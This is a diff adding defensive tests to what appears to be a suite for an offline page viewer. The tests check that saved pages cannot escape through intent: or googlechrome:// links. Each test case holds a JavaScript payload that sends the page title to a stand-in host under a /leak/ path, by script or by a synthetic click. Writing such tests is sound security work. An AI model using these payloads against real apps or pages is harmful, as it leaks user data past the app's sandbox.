@@ -484,4 +484,27 @@ ${attack.replace('SHADOW_MARKUP', shadow)}`;
       stun.socket.close();
     }
   });
+
+  // Links whose app would load what they carry: a web address written as an intent, a browser's own scheme.
+  test.each<[string, string]>([
+    ['an intent: for an http address, by script', "location.href = 'intent://HOST/leak/intent-script?d=' + document.title + '#Intent;scheme=http;end';"],
+    ['an intent: for an https address, by a click', "var a = document.createElement('a'); a.href = 'intent://HOST/leak/intent-click#Intent;scheme=https;package=com.android.chrome;end'; document.body.appendChild(a); a.click();"],
+    ["a browser's own scheme, by a click", "var a = document.createElement('a'); a.href = 'googlechrome://navigate?url=HOST/leak/chrome'; document.body.appendChild(a); a.click();"],
+  ])('%s: no app is handed it, the notice says it needs a connection', async (_, attack) => {
+    outside.requests.length = 0;
+    const screen = await openScreen();
+    await showOffline(screen, offlinePage(attack.replaceAll('HOST', new URL(outside.origin).host)));
+    await waitUntil(() => screen.toast.shown.length > 0, 'the notice');
+    expect({
+      url: await screen.view.getUrl(),
+      decided: screen.view.navigations.filter((navigation) => navigation.url !== screen.snapshotUri).map((navigation) => navigation.decision),
+      opened: screen.launcher.opened,
+      notices: screen.toast.shown.map((shown) => shown.text),
+      outside: outside.requests,
+    }).toEqual({ url: screen.snapshotUri, decided: ['cancel'], opened: [], notices: [NEEDS_CONNECTION], outside: [] });
+  });
+
+  // From a file: page Chromium refuses it with only a console line, before anything the stand-in could hold or ask
+  // about; Android asks the decision, which gives the notice (the decision's own tests show it).
+  test.todo("a browser's own scheme, by script: Chromium refuses it in the page itself, so it cannot be shown here");
 });
